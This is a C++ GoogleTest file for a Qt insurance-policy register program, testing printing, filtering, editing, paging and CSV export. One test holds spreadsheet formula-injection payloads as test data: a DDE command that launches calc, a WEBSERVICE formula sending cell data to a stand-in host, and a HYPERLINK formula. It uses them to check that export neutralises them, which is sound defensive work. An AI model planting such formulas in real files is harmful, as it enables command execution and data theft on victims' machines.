// The register as the operator meets it: printing records, the register window finds, edits,
// reopens and exports, and the notary's name is offered from it. The register is the default
// SQLite file, in a data folder of the test run's own, and for the register window's own tests
// also the tests' PostgreSQL server.
#include "window/form_driver.h"

#include "form_stock/form_batch.h"
#include "form_stock/stock_report.h"
#include "platform/qt_conversions.h"
#include "register/record_history.h"
#include "register/register_csv.h"
#include "register_store/connection/register_store.h"
#include "register_store/schema/upgrade_progress.h"
#include "register_store/stock/form_stock_store.h"
#include "register_store/store_fixture.h"
#include "support/csv_reader.h"
#include "support/environment.h"
#include "support/qt_messages.h"
#include "support/register_conf.h"
#include "support/scratch_directory.h"
#include "support/small_disk.h"
#include "texts/messages.h"
#include "window/form_stock_dialogs.h"
#include "window/register_window.h"

#include <QAbstractItemView>
#include <QComboBox>
#include <QCompleter>
#include <QDateEdit>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLineEdit>
#include <QPrintDialog>
#include <QPrinter>
#include <QRegularExpression>
#include <QSqlDatabase>
#include <QSqlError>
#include <QSqlQuery>
#include <QStandardPaths>
#include <QTableView>
#include <QTableWidget>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <algorithm>
#include <condition_variable>
#include <ctime>
#include <functional>
#include <mutex>
#include <set>

namespace {

using namespace std::chrono;

const QString kKarimov = QStringLiteral("Каримов Алишер, Х/Р 20208000, ИНН 123456789");
const QString kKarimovRequisites = QStringLiteral("МФО 00123, Тошкент ш.");
const QString kSmith = QStringLiteral("O'Brien; \"Smith\" & Co");
const QString kSmithRequisites = QStringLiteral("Bank of Tashkent; MFO 00456");

// Waits for the register window's totals, which come once the register has added them up.
bool TotalsShown(const TRegisterWindow& window, std::u16string_view expected) {
    return QTest::qWaitFor([&] { return window.TotalsLabel->text() == QStringView(expected); });
}

// A window printing into a PDF file of its own, and the register it records into: the default
// SQLite file, or the tests' PostgreSQL server named as an office's register.
struct TRegisterFixture : TFormDriver {
    TScratchDirectory Current;
    QTemporaryDir Output;

    explicit TRegisterFixture(bool postgres = false)
        : TFormDriver([postgres](TRecordingDesktop&) {
              if (const auto connection = PostgresConnection(); postgres && connection) {
                  EmptyPostgres(*connection);
                  UsePostgresRegister(*connection);
              }
          }) {
        Desktop.PdfOutput = Output.filePath(QStringLiteral("printed.pdf"));
    }

    // Calculates and prints page one for a notary.
    void Print(const QString& name, const QString& requisites, int territory = 0,
               const QString& base = QStringLiteral("223000")) {
        Retype(Form->LabeledEdit4, name);
        Retype(Form->LabeledEdit5, requisites);
        Retype(Form->LabeledEdit9, base);
        Choose(Form->ComboBox1, territory);
        Calculate();
        ASSERT_TRUE(PrintButtonsShown());
        QTest::mouseClick(Form->Button1, Qt::LeftButton);
    }

    // Prints, and waits for the record to go into the register.
    void PrintFor(const QString& name, const QString& requisites, int territory = 0,
                  const QString& base = QStringLiteral("223000")) {
        Print(name, requisites, territory, base);
        EXPECT_TRUE(RegisterCaughtUp()) << Form->RegisterBacklog->toolTip().toStdString();
    }

    static std::vector<TPolicyRecord> Records() {
        return TRegisterStore(RegisterConnectionFromSettings()).All();
    }

    // Changes the register behind the program's back, as another program writing into it would;
    // the values are bound to the statement's "?" in order. True when the statement ran.
    static bool ChangeBehindTheProgram(const QString& sql, const QVariantList& values = {}) {
        const QString name = QStringLiteral("behind");
        // The window makes its register on a thread of its own and may not have made it yet.
        TRegisterStore{RegisterConnectionFromSettings()};
        bool ran = false;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
            db.setDatabaseName(RegisterConnectionFromSettings().Database);
            if (db.open()) {
                QSqlQuery query(db);
                query.prepare(sql);
                for (const QVariant& value : values) {
                    query.addBindValue(value);
                }
                ran = query.exec();
                if (!ran) {
                    ADD_FAILURE() << query.lastError().text().toStdString();
                }
            }
        }
        QSqlDatabase::removeDatabase(name);
        return ran;
    }
};

// The register window's behaviour, the same whichever kind of register the office keeps.
class RegisterWindow : public testing::TestWithParam<const char*> {
  protected:
    void SetUp() override {
        if (Postgres()) {
            SKIP_WITHOUT_POSTGRES(PostgresConnection());
        }
    }
    bool Postgres() const { return std::string(GetParam()) == "PostgreSQL"; }
};

TEST(Register, PageOnePrintedIsRecordedAsPrinted) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    const auto records = TRegisterFixture::Records();
    ASSERT_EQ(records.size(), 1u);
    const TPolicyRecord& r = records[0];
    EXPECT_TRUE(QRegularExpression(QStringLiteral("^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\dZ$"))
                    .match(QString::fromStdString(r.PrintedAtUtc))
                    .hasMatch())
        << r.PrintedAtUtc;
    EXPECT_FALSE(r.Workstation.empty());
    EXPECT_EQ(r.Printer, f.Desktop.PdfOutput.toStdU16String());
    EXPECT_EQ(r.Language, TLanguage::Uzbek);
    EXPECT_EQ(r.BaseAmountText, u"223000");
    EXPECT_EQ(r.TariffText, u"1");
    EXPECT_EQ(r.Territory, TTerritory::City);
    EXPECT_EQ(r.Term, TPolicyTerm::OneYear);
    EXPECT_EQ(r.StartDate, 2020y / May / 28);
    EXPECT_EQ(r.EndDate, 2021y / May / 27);
    EXPECT_EQ(r.IssueDate, 2020y / May / 27);
    EXPECT_EQ(r.NotaryName, kKarimov.toStdU16String());
    EXPECT_EQ(r.NotaryRequisites, kKarimovRequisites.toStdU16String());
    EXPECT_EQ(r.SumDisplay, u"223 000 000");
    EXPECT_EQ(r.PremiumDisplay, u"2 230 000");
    EXPECT_EQ(r.InsurerNameLine, f.Form->InsurerNameLine);
    EXPECT_EQ(r.InsurerAddressLine, f.Form->InsurerAddressLine);
    EXPECT_EQ(r.Status, TRecordStatus::Issued);
    EXPECT_TRUE(f.Current.Files().isEmpty());

    // Page two records nothing; printing page one again is a new record.
    QTest::mouseClick(f.Form->Button2, Qt::LeftButton);
    EXPECT_TRUE(f.RegisterCaughtUp());
    EXPECT_EQ(TRegisterFixture::Records().size(), 1u);
    QTest::mouseClick(f.Form->Button1, Qt::LeftButton);
    EXPECT_TRUE(f.RegisterCaughtUp());
    EXPECT_EQ(TRegisterFixture::Records().size(), 2u);
}

// A record another program wrote with a term outside the window's list is shown in the register
// but not opened into the main window: the operator is told which value it is, and the window's
// entries stay as they were.
TEST(Register, ARecordOutsideTheWindowsListsIsNotOpened) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    {
        const TDirectConnection other(RegisterConnectionFromSettings());
        for (const char* sql :
             {"DROP TRIGGER policies_listed_changed", "UPDATE policies SET term = 7"}) {
            const QSqlError error = other.Exec(QString::fromLatin1(sql));
            ASSERT_EQ(error.type(), QSqlError::NoError) << error.text().toStdString();
        }
    }
    TFormDriver::Retype(f.Form->LabeledEdit4, QStringLiteral("someone else"));
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        EXPECT_EQ(w.Table->model()->index(0, 9).data().toString(), u"? (7)");
        w.Table->setCurrentIndex(w.Table->model()->index(0, 0));
        return true;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.Errors,
              QStringList{ToQString(u"Ёзувда рўйхатда йўқ қиймат бор (Муддат: ? (7)): уни ойнада "
                                    u"очиб бўлмайди.")});
    EXPECT_EQ(f.Form->LabeledEdit4->text(), u"someone else");
}

// Started by a service or a desktop's autostart, with no USER or USERNAME: the record and its
// history still name the operator, as the system knows the account.
TEST(Register, TheOperatorIsNamedWithoutUserOrUsername) {
    const TUnsetEnvironment noUser("USER"), noUserName("USERNAME");
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    const auto records = TRegisterFixture::Records();
    ASSERT_EQ(records.size(), 1u);
    EXPECT_FALSE(OperatorName().isEmpty());
    EXPECT_EQ(records[0].Operator, OperatorName().toStdU16String());
    const auto history = TRegisterStore(RegisterConnectionFromSettings()).History(records[0].Id);
    ASSERT_EQ(history.size(), 1u);
    EXPECT_EQ(history[0].User, OperatorName().toStdU16String());
}

// A register.conf naming a driver the program does not know: said at start, naming the setting;
// page one then refuses, as its record would go nowhere, and no other register is made instead.
TEST(Register, SettingsNamingNoRegisterAreSaidAtStartAndPageOneRefuses) {
    const QString local = QStandardPaths::writableLocation(QStandardPaths::AppDataLocation) +
                          QStringLiteral("/register.sqlite");
    const bool localBefore = QFileInfo::exists(local);
    const TRegisterConf conf("[General]\nDriver=qpsql\nHost=db.office.example\n");
    const TMessageTexts& uzbek = MessageTexts(TLanguage::Uzbek);
    const QString refusal = ToQString(uzbek.BadRegisterSetting)
                                .arg(conf.Path(), QStringLiteral("Driver"), QStringLiteral("qpsql"),
                                     ToQString(uzbek.KnownDrivers)) +
                            u'.';
    TRegisterFixture f;
    EXPECT_EQ(f.Desktop.Errors.join(u'|'), refusal);
    EXPECT_FALSE(f.Form->RegisterItem->isEnabled());
    f.Print(kKarimov, kKarimovRequisites);
    EXPECT_EQ(f.Desktop.Errors.join(u'|'), QStringList({refusal, refusal}).join(u'|'));
    EXPECT_TRUE(f.Desktop.Dialogs.isEmpty());
    EXPECT_FALSE(QFileInfo::exists(f.Desktop.PdfOutput));
    EXPECT_EQ(QFileInfo::exists(local), localBefore);
}

TEST(Register, NothingIsRecordedWhenNothingWasPrinted) {
    TRegisterFixture cancelled;
    cancelled.Desktop.ConfirmPrint = false;
    cancelled.PrintFor(kKarimov, kKarimovRequisites);
    EXPECT_TRUE(TRegisterFixture::Records().empty());

    TRegisterFixture failed;
    failed.Desktop.PdfOutput = QStringLiteral("/nonexistent-dir/printed.pdf");
    {
        const TExpectedQtWarning refused(QStringLiteral("QPainter::begin(): Returned false"));
        failed.PrintFor(kKarimov, kKarimovRequisites);
    }
    EXPECT_EQ(failed.Desktop.Errors.size(), 1);
    EXPECT_TRUE(TRegisterFixture::Records().empty());
}

// A printed policy the register cannot take waits on the workstation, said beside the menu with
// the reason on its tooltip, and goes in once the register takes it again; nothing interrupts
// the operator meanwhile.
TEST(Register, ARecordTheRegisterCannotTakeWaitsAndGoesInLater) {
    TRegisterFixture f;
    ASSERT_TRUE(TRegisterFixture::ChangeBehindTheProgram(
        QStringLiteral("ALTER TABLE policies RENAME TO policies_away")));
    f.Print(kKarimov, kKarimovRequisites);
    EXPECT_TRUE(QFileInfo::exists(f.Desktop.PdfOutput));
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    EXPECT_TRUE(f.Current.Files().isEmpty());
    ASSERT_TRUE(QTest::qWaitFor([&] { return !f.Form->RegisterBacklog->toolTip().isEmpty(); }));
    EXPECT_TRUE(f.Form->RegisterBacklog->text().startsWith(
        ToQString(MessageTexts(TLanguage::Uzbek).DeliveryBacklog).arg(1).section(u',', 0, 0)))
        << f.Form->RegisterBacklog->text().toStdString();
    EXPECT_TRUE(f.Form->RegisterBacklog->toolTip().startsWith(
        ToQString(MessageTexts(TLanguage::Uzbek).DeliveryProblem)
            .arg(RegisterConnectionFromSettings().Name())
            .section(u'%', 0, 0)))
        << f.Form->RegisterBacklog->toolTip().toStdString();

    ASSERT_TRUE(TRegisterFixture::ChangeBehindTheProgram(
        QStringLiteral("ALTER TABLE policies_away RENAME TO policies")));
    EXPECT_TRUE(f.RegisterCaughtUp());
    const auto records = TRegisterFixture::Records();
    ASSERT_EQ(records.size(), 1u);
    EXPECT_EQ(records[0].NotaryName, kKarimov.toStdU16String());
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
}

TEST_P(RegisterWindow, FindsEditsExportsAndReopens) {
    TRegisterFixture f(Postgres());
    f.PrintFor(kKarimov, kKarimovRequisites);
    f.PrintFor(kSmith, kSmithRequisites, 1, QStringLiteral("223001"));
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    QTemporaryDir exportDir;
    f.Desktop.SaveAs = exportDir.filePath(QStringLiteral("march.csv"));
    // Start from another state: the record brings its own.
    TFormDriver::Retype(f.Form->LabeledEdit4, QStringLiteral("someone else"));
    TFormDriver::Retype(f.Form->LabeledEdit9, QStringLiteral("1"));

    f.Desktop.OnDialog = [&f](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        EXPECT_EQ(table.rowCount(), 2);
        EXPECT_EQ(table.index(0, 13).data().toString(), kSmith); // newest first
        EXPECT_TRUE(TotalsShown(w, u"Полислар: 2, мукофотлар жами: 3345005"))
            << w.TotalsLabel->text().toStdString();

        TFormDriver::Retype(w.FilterText, QStringLiteral("КАРИМ"));
        EXPECT_EQ(table.rowCount(), 1);
        EXPECT_EQ(table.index(0, 13).data().toString(), kKarimov);
        EXPECT_TRUE(TotalsShown(w, u"Полислар: 1, мукофотлар жами: 2230000"))
            << w.TotalsLabel->text().toStdString();

        // The form's series and number, written in place.
        EXPECT_TRUE(table.setData(table.index(0, 19), QStringLiteral("AB")));
        EXPECT_TRUE(table.setData(table.index(0, 20), QStringLiteral("000123")));
        EXPECT_TRUE(f.Desktop.Messages.isEmpty());

        w.ExportShown();
        QFile csv(f.Desktop.SaveAs);
        EXPECT_TRUE(csv.open(QIODevice::ReadOnly));
        const QByteArray bytes = csv.readAll();
        EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
        const auto rows = ReadCsv(FromUtf8(bytes.mid(3).toStdString()));
        EXPECT_EQ(rows.size(), 2u);
        for (std::size_t row = 0; row < rows.size(); ++row) {
            for (int column = 0; column < table.columnCount(); ++column) {
                const QString shownText =
                    row == 0 ? table.headerData(column, Qt::Horizontal).toString()
                             : table.index(static_cast<int>(row) - 1, column).data().toString();
                EXPECT_EQ(QString::fromStdU16String(rows[row].at(static_cast<std::size_t>(column))),
                          shownText)
                    << row << "," << column;
            }
        }

        TFormDriver::Retype(w.FilterText, QString());
        EXPECT_EQ(table.rowCount(), 2);
        // The same number for the other record is refused, with the reason.
        EXPECT_TRUE(table.setData(table.index(0, 19), QStringLiteral("AB")));
        EXPECT_FALSE(table.setData(table.index(0, 20), QStringLiteral("000123")));
        EXPECT_EQ(f.Desktop.Messages,
                  QStringList{ToQString(u"AB 000123 бланки реестрда аллақачон бор: бланк рақами "
                                        u"ўз сериясида бир марта ишлатилади")});
        f.Desktop.Messages.clear();
        EXPECT_EQ(table.index(0, 20).data().toString(), QString());

        TFormDriver::Retype(w.FilterText, QStringLiteral("карим"));
        w.Table->setCurrentIndex(table.index(0, 0));
        return true; // open it in the window
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
    EXPECT_EQ(f.Form->LabeledEdit4->text(), kKarimov);
    EXPECT_EQ(f.Form->LabeledEdit5->text(), kKarimovRequisites);
    EXPECT_EQ(f.Form->LabeledEdit9->text(), u"223000");
    EXPECT_EQ(f.Form->ComboBox1->currentIndex(), 0);
    EXPECT_EQ(f.Figures(), (QStringList{"223 000 000", "2 230 000", "223000000", "2230000"}));
    EXPECT_TRUE(f.PrintButtonsShown());

    const auto records = TRegisterFixture::Records();
    EXPECT_EQ(records[1].FormSeries, u"AB");
    EXPECT_EQ(records[1].FormNumber, u"000123");
    // Reprinting from here is a new record.
    QTest::mouseClick(f.Form->Button1, Qt::LeftButton);
    EXPECT_TRUE(f.RegisterCaughtUp());
    EXPECT_EQ(TRegisterFixture::Records().size(), 3u);
}

// Sets the time zone of the program's local time for the life of one test.
class TLocalZone {
  public:
    explicit TLocalZone(const char* zone)
        : before_(qgetenv("TZ")), had_(qEnvironmentVariableIsSet("TZ")) {
        qputenv("TZ", zone);
        tzset();
    }
    ~TLocalZone() {
        had_ ? qputenv("TZ", before_) : qunsetenv("TZ");
        tzset();
    }
    TLocalZone(const TLocalZone&) = delete;
    TLocalZone& operator=(const TLocalZone&) = delete;

  private:
    QByteArray before_;
    bool had_;
};

// The register keeps UTC; the window shows and filters the workstation's local time. A policy
// printed at 01:30 in Tashkent is printed on the day before in UTC.
TEST(Register, PrintTimesAreShownAndFilteredInLocalTime) {
    const TLocalZone tashkent("Asia/Tashkent");
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(TRegisterFixture::ChangeBehindTheProgram(
        QStringLiteral("UPDATE policies SET printed_at = '2027-03-19T20:30:00Z'")));
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        EXPECT_EQ(table.headerData(1, Qt::Horizontal).toString(), u"Чоп этилган");
        EXPECT_EQ(table.index(0, 1).data().toString(), u"2027-03-20T01:30:00+05:00");
        const struct {
            QDate From, To;
            int Rows;
        } cases[] = {
            {QDate(2027, 3, 20), QDate(2027, 3, 20), 1},
            {QDate(2027, 3, 19), QDate(2027, 3, 19), 0},
            {QDate(2027, 3, 21), QDate(2027, 3, 31), 0},
            {QDate(2027, 3, 1), QDate(2027, 3, 20), 1},
        };
        for (const auto& c : cases) {
            w.PrintedFrom->setDate(c.From);
            w.PrintedTo->setDate(c.To);
            EXPECT_EQ(table.rowCount(), c.Rows) << c.From.toString(Qt::ISODate).toStdString();
        }
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
}

// The table reads a page of records at a time, the next as the operator scrolls: every record
// comes once, in the order shown, whether the register's own or a column's, filtered or not.
TEST_P(RegisterWindow, TheTableReadsThePagesInTurnAsTheOperatorScrolls) {
    TRegisterFixture f(Postgres());
    constexpr int kRecords = 2 * static_cast<int>(TRegisterModel::kPage) + 7;
    {
        TRegisterStore store(RegisterConnectionFromSettings());
        for (int i = 0; i < kRecords; ++i) {
            TPolicyRecord record;
            record.PrintedAtUtc = QStringLiteral("2027-03-19T%1:%2:00Z")
                                      .arg(i / 60, 2, 10, QChar(u'0'))
                                      .arg(i % 60, 2, 10, QChar(u'0'))
                                      .toStdString();
            record.NotaryName = (i % 3 == 0 ? kKarimov : kSmith).toStdU16String();
            record.PremiumDisplay = ToU16(QString::number(1000 + i));
            store.Add(record);
        }
    }
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        // Every row the table can be given, as a view scrolled to the end asks for them.
        const auto scrolledThrough = [&table] {
            // Bounded, so that a table that never stops asking ends the test, not hangs it.
            for (int page = 0; page <= kRecords && table.canFetchMore({}); ++page) {
                table.fetchMore({});
            }
            std::vector<std::pair<QString, qlonglong>> rows;
            for (int row = 0; row < table.rowCount(); ++row) {
                rows.emplace_back(table.index(row, 1).data().toString(),
                                  table.index(row, 0).data().toLongLong());
            }
            return rows;
        };
        EXPECT_LE(table.rowCount(), static_cast<int>(TRegisterModel::kPage));
        // The premiums run from 1000 up by one: their sum is their count times their middle.
        const QString allTotals = QStringLiteral("Полислар: %1, мукофотлар жами: %2")
                                      .arg(kRecords)
                                      .arg(kRecords * (1000 + (kRecords - 1) / 2));
        EXPECT_TRUE(TotalsShown(w, allTotals.toStdU16String()))
            << w.TotalsLabel->text().toStdString();
        auto rows = scrolledThrough();
        EXPECT_EQ(rows.size(), static_cast<std::size_t>(kRecords));
        EXPECT_TRUE(std::is_sorted(rows.rbegin(), rows.rend()));
        EXPECT_EQ(std::set(rows.begin(), rows.end()).size(), rows.size());

        // Another order of the same records: the totals stand, not counted again.
        w.Table->sortByColumn(kPremiumColumn, Qt::AscendingOrder);
        EXPECT_EQ(w.TotalsLabel->text(), allTotals);
        rows = scrolledThrough();
        EXPECT_EQ(rows.size(), static_cast<std::size_t>(kRecords));
        for (int row = 0; row < table.rowCount(); ++row) {
            EXPECT_EQ(table.index(row, kPremiumColumn).data().toLongLong(), 1000 + row);
        }

        TFormDriver::Retype(w.FilterText, QStringLiteral("карим"));
        rows = scrolledThrough();
        constexpr int kKarimovs = (kRecords + 2) / 3;
        EXPECT_EQ(rows.size(), static_cast<std::size_t>(kKarimovs));
        // Every third premium from 1000.
        EXPECT_TRUE(TotalsShown(w, QStringLiteral("Полислар: %1, мукофотлар жами: %2")
                                       .arg(kKarimovs)
                                       .arg(kKarimovs * 1000 + 3 * kKarimovs * (kKarimovs - 1) / 2)
                                       .toStdU16String()))
            << w.TotalsLabel->text().toStdString();
        for (int row = 0; row < table.rowCount(); ++row) {
            EXPECT_EQ(table.index(row, 13).data().toString(), kKarimov);
            EXPECT_EQ(table.index(row, kPremiumColumn).data().toLongLong(), 1000 + 3 * row);
        }
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
}

// Texts a spreadsheet program would run as formulas, typed into the window or written into a
// shared register by anyone, are exported with an apostrophe in front; every other cell, the
// figures among them, as the table shows it.
TEST(Register, ExportKeepsFormulasFromRunning) {
    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example\";\"Каримов\")");
    const QString phone = QStringLiteral("+998 71 123-45-67");
    const QString sum = QStringLiteral("@SUM(A1:A9)");
    const QString command = QStringLiteral("-2+3+cmd|' /C calc'!A0");
    const QString webService = QStringLiteral("=WEBSERVICE(\"http://x.example/\"&A1)");
    // What no entry of the window takes: another workstation's program wrote them.
    const QString tab = QStringLiteral("\t=1+1"), carriageReturn = QStringLiteral("\r=2+2");
    const QStringList hostile{hyperlink, phone, sum, command, webService, tab, carriageReturn};

    TRegisterFixture f;
    f.PrintFor(hyperlink, phone);
    f.PrintFor(sum, command);
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    ASSERT_TRUE(TRegisterFixture::ChangeBehindTheProgram(
        QStringLiteral("UPDATE policies SET notary_name = ?, notary_requisites = ? "
                       "WHERE id = (SELECT MAX(id) FROM policies)"),
        {tab, carriageReturn}));
    QTemporaryDir exportDir;
    f.Desktop.SaveAs = exportDir.filePath(QStringLiteral("march.csv"));

    f.Desktop.OnDialog = [&](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        EXPECT_TRUE(table.setData(table.index(1, kNoteColumn), webService));
        w.ExportShown();
        QFile csv(f.Desktop.SaveAs);
        EXPECT_TRUE(csv.open(QIODevice::ReadOnly));
        const auto rows = ReadCsv(FromUtf8(csv.readAll().mid(3).toStdString()));
        EXPECT_EQ(rows.size(), 4u);
        QStringList guarded;
        for (std::size_t row = 1; row < rows.size(); ++row) {
            for (int column = 0; column < table.columnCount(); ++column) {
                const QString shownText =
                    table.index(static_cast<int>(row) - 1, column).data().toString();
                const bool formula = hostile.contains(shownText);
                guarded << (formula ? shownText : QString());
                EXPECT_EQ(QString::fromStdU16String(rows[row].at(static_cast<std::size_t>(column))),
                          formula ? u'\'' + shownText : shownText)
                    << row << "," << column;
            }
            EXPECT_EQ(rows[row].at(kPremiumColumn), u"2230000");
        }
        guarded.removeAll(QString());
        EXPECT_EQ(guarded.size(), hostile.size()) << guarded.join(u'|').toStdString();
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
}

// A record that calculates to other figures today (a changed rule) is opened with a word.
TEST(Register, OpenedFiguresOtherThanRecordedAreSaid) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_TRUE(TRegisterFixture::ChangeBehindTheProgram(
        QStringLiteral("UPDATE policies SET premium_display = '2 000 000'")));
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        w.Table->setCurrentIndex(w.Table->model()->index(0, 0));
        return true;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.Messages,
              QStringList{"Ҳисоб-китоб реестрдагидан фарқ қилади: реестрда 223 000 000 ва "
                          "2 000 000, ҳозир 223 000 000 ва 2 230 000."});
}

// The register offers the notary's name as it is typed; taking it brings the requisites of that
// notary's latest policy, and the figures stay.
TEST(Register, TheNotarysNameIsOfferedAndBringsTheRequisites) {
    {
        TRegisterFixture earlier;
        earlier.PrintFor(kKarimov, QStringLiteral("old requisites"));
        earlier.PrintFor(kKarimov, kKarimovRequisites);
        earlier.PrintFor(kSmith, kSmithRequisites);
    }
    TFormDriver d;
    QCompleter* completer = d.Form->LabeledEdit4->completer();
    ASSERT_NE(completer, nullptr);
    // The names come from the register as it answers; the window does not wait for them.
    EXPECT_TRUE(QTest::qWaitFor([&] { return completer->model()->rowCount() == 2; }));
    QStringList offered;
    for (int i = 0; i < completer->model()->rowCount(); ++i) {
        offered << completer->model()->index(i, 0).data().toString();
    }
    EXPECT_EQ(offered, (QStringList{kSmith, kKarimov})); // the most recent first
    d.FillNotary();
    TFormDriver::Choose(d.Form->ComboBox1, 0);
    d.Calculate();
    const QStringList figures = d.Figures();
    ASSERT_TRUE(d.PrintButtonsShown());
    d.Form->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(d.Form.get()));
    TFormDriver::Retype(d.Form->LabeledEdit4, QStringLiteral("карим"));
    // Asked of the register as the name is typed.
    ASSERT_TRUE(QTest::qWaitFor([&] { return completer->completionCount() == 1; }));
    // The offscreen platform does not show the popup; the choice is made in it all the same.
    QAbstractItemView* popup = completer->popup();
    popup->setCurrentIndex(completer->completionModel()->index(0, 0));
    QTest::keyClick(popup, Qt::Key_Return);
    EXPECT_EQ(d.Form->LabeledEdit4->text(), kKarimov);
    EXPECT_EQ(d.Form->LabeledEdit5->text(), kKarimovRequisites);
    EXPECT_EQ(d.Figures(), figures);
    EXPECT_TRUE(d.PrintButtonsShown());
}

// The status is chosen from the window's list, never typed. A form spoiled under a filter of
// issued forms leaves the table, its premium the totals and its line the export at once.
TEST_P(RegisterWindow, TheStatusIsChosenFromAListAndTheFilterFollowsTheEdit) {
    TRegisterFixture f(Postgres());
    f.PrintFor(kKarimov, kKarimovRequisites);
    f.PrintFor(kSmith, kSmithRequisites, 1, QStringLiteral("223001"));
    ASSERT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    QTemporaryDir exportDir;
    f.Desktop.SaveAs = exportDir.filePath(QStringLiteral("issued.csv"));

    f.Desktop.OnDialog = [&f](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        TFormDriver::Choose(w.Status, 1); // issued only
        EXPECT_EQ(table.rowCount(), 2);
        EXPECT_TRUE(TotalsShown(w, u"Полислар: 2, мукофотлар жами: 3345005"))
            << w.TotalsLabel->text().toStdString();
        EXPECT_EQ(table.index(1, 13).data().toString(), kKarimov);

        const QModelIndex status = table.index(1, static_cast<int>(kStatusColumn));
        w.Table->setCurrentIndex(status);
        w.Table->edit(status);
        auto* list = w.Table->findChild<QComboBox*>();
        EXPECT_NE(list, nullptr);
        if (list == nullptr) {
            return false;
        }
        EXPECT_FALSE(list->isEditable());
        QStringList items;
        for (int i = 0; i < list->count(); ++i) {
            items << list->itemText(i);
        }
        EXPECT_EQ(items, (QStringList{"берилган", "бузилган"}));
        EXPECT_EQ(list->currentText(), u"берилган");
        TFormDriver::Choose(list, 1);

        EXPECT_EQ(table.rowCount(), 1);
        EXPECT_EQ(table.index(0, 13).data().toString(), kSmith);
        EXPECT_TRUE(TotalsShown(w, u"Полислар: 1, мукофотлар жами: 1115005"))
            << w.TotalsLabel->text().toStdString();
        w.ExportShown();
        QFile csv(f.Desktop.SaveAs);
        EXPECT_TRUE(csv.open(QIODevice::ReadOnly));
        const auto rows = ReadCsv(FromUtf8(csv.readAll().mid(3).toStdString()));
        EXPECT_EQ(rows.size(), 2u);
        EXPECT_EQ(QString::fromStdU16String(rows.back().at(13)), kSmith);

        TFormDriver::Choose(w.Status, 2); // spoiled only
        EXPECT_EQ(table.rowCount(), 1);
        EXPECT_EQ(table.index(0, 13).data().toString(), kKarimov);
        EXPECT_EQ(table.index(0, static_cast<int>(kStatusColumn)).data().toString(), u"бузилган");
        EXPECT_TRUE(TotalsShown(w, u"Полислар: 1, мукофотлар жами: 2230000"))
            << w.TotalsLabel->text().toStdString();
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    const auto records = TRegisterFixture::Records();
    EXPECT_EQ(records[1].Status, TRecordStatus::Spoiled);
    EXPECT_EQ(records[0].Status, TRecordStatus::Issued);
}

// While the register window is open another workstation writes a note on a record; the form
// number the operator then writes is refused, saying who changed what, and the table shows the
// record as it now stands. Written again, it goes in, and the record's history shows all three.
